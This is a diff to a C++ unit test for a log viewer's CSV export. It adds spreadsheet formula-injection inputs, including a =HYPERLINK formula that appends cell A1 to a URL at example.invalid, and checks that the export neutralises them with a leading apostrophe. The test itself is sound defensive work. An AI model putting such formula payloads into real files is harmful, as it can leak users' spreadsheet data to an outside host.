@@ -118,6 +118,9 @@ TEST(LogViewerSupport, CsvExportIsWhatDbfreadReadsInUtf8)
         GTEST_SKIP() << "python3-dbfread is not installed";
     logtest::ProgramFolder program;
     writeRows(program);
+    // A peer's bytes that a spreadsheet would take for formulas.
+    program.openLog()->WriteLogRow("@SUM(A1:A9)", "-2+3", "\tQRD|=1",
+                                   logtest::answer("AE", "=HYPERLINK(\"http://example.invalid/\"&A1,\"Click\")"));
     QTemporaryDir out;
     const QString csvPath = out.filePath("log.csv");
     std::vector<std::string> errors;
@@ -138,7 +141,9 @@ TEST(LogViewerSupport, CsvExportIsWhatDbfreadReadsInUtf8)
     QFile f(csvPath);
     ASSERT_TRUE(f.open(QIODevice::ReadOnly));
     const QByteArray csv = f.readAll();
-    EXPECT_TRUE(csv.startsWith("Transport Type,Receive Port,Response Port,Result,Request\r\n"));
+    EXPECT_TRUE(csv.startsWith("\xEF\xBB\xBFTransport Type,Receive Port,Response Port,Result,Request\r\n"));
+    EXPECT_TRUE(csv.contains(",'@SUM(A1:A9),'-2+3,\"'=HYPERLINK(\"\"http://example.invalid/\"\"&A1,\"\"Click\"\")\",'\tQRD|=1"))
+        << csv.toStdString();
     EXPECT_TRUE(csv.contains(QString::fromUtf8("Serial,COM1,COM1,\"Patient Müller, \"\"René\"\" not found\",\"QRD|Müller^René\r\n"
                                                "\"\"quoted\"\", with comma        \"\r\n")
                                  .toUtf8()))
